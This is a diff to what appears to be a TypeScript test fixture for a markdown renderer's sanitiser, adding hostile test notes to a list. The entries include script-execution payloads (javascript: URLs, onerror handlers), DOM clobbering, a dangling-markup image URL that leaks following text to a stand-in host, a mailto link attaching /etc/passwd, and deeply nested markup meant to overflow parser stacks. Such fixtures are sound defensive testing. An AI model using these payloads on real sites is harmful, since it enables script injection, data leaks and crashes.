@@ -53,6 +53,15 @@ export const hostileNotes: { name: string; markdown: string }[] = [
   { name: "video poster", markdown: `<video poster="javascript:top.__pwned = 'poster'"><source src="javascript:1"></video>` },
   { name: "template and noscript", markdown: `<template><img src=x onerror="top.__pwned = 't'"></template><noscript><img src=x onerror="top.__pwned = 'n'"></noscript>` },
   { name: "clobbering ids", markdown: `<a id="__HOST_BRIDGE__" name="root">clobber</a><img name="getElementById">` },
+  { name: "footnote id", markdown: `<a id="fn-1" href="javascript:top.__pwned = 'fn'">trap</a>` },
+  { name: "srcset data image", markdown: `<picture><source srcset="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img src="x.png"></picture>` },
+  { name: "dangling image address", markdown: `<img src='https://example.invalid/leak?q=\n\ntyped below` },
+  { name: "mail attachment", markdown: `[mail](mailto:a@example.invalid?attach=/etc/passwd&body=hi)` },
+  // Nesting deep enough to overflow the parsers' stacks, closed again so
+  // that what follows is drawn as usual.
+  { name: "deep block quotes", markdown: `${">".repeat(2_000)} deep quote` },
+  { name: "deep elements", markdown: `${"<div>".repeat(600)}deep div${"</div>".repeat(600)}` },
+  { name: "deep inline elements", markdown: `${"<b>".repeat(400)}deep bold${"</b>".repeat(400)}` },
 ];
 
 // Harmless HTML that notes use, with what must show.
